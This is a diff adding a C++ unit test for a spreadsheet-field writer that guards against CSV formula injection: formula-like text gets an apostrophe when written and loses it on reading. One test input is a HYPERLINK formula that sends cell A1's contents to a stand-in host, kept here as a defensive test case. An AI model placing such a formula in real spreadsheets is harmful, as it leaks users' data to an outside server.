@@ -101,6 +101,42 @@ TEST(PlanImport, HoldsNoMoreThanTheSongNumbersAndTheFaultsToldHaveRoomFor) {
 
 // Read a piece at a time, however small the pieces, the rows are those of
 // the whole text, and so are the faults and their lines.
+// A text that a spreadsheet would run as a formula gets an apostrophe
+// before it, and loses it again on the way back; any other text is
+// written as it is, apostrophes of its own included.
+TEST(SpreadsheetField, NoTextIsAFormulaAndEveryTextComesBack) {
+  struct Case {
+    std::string text;
+    std::string written;
+  };
+  const Case cases[] = {
+      {"=HYPERLINK(\"http://x.invalid/?\"&A1,\"click\")", "\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1,\"\"click\"\")\""},
+      {"+1+2", "'+1+2"},
+      {"-3+4", "'-3+4"},
+      {"@SUM(1+1)", "'@SUM(1+1)"},
+      {"\tindented", "'\tindented"},
+      {"\rcr", "\"'\rcr\""},
+      {"'=already guarded", "''=already guarded"},
+      {"''+two", "'''+two"},
+      {"'quoted'", "'quoted'"},
+      {"'", "'"},
+      {"Don't stop", "Don't stop"},
+      {"A = B", "A = B"},
+      {"", ""},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.text);
+    std::string row;
+    AppendSpreadsheetField(row, c.text);
+    EXPECT_EQ(row, c.written);
+    std::vector<CsvRow> rows;
+    CsvError error;
+    ASSERT_TRUE(ReadCsv(row + ",x\n", 4, 100, rows, error));
+    ASSERT_EQ(rows.size(), 1u);
+    EXPECT_EQ(SpreadsheetText(rows[0].fields[0]), c.text);
+  }
+}
+
 TEST(CsvReader, GivesTheSameRowsWhateverThePieces) {
   const std::string texts[] = {
       "\xEF\xBB\xBFlevel,title\r\n1,\"a,\"\"b\"\"\r\nc\"\n\n2,x",
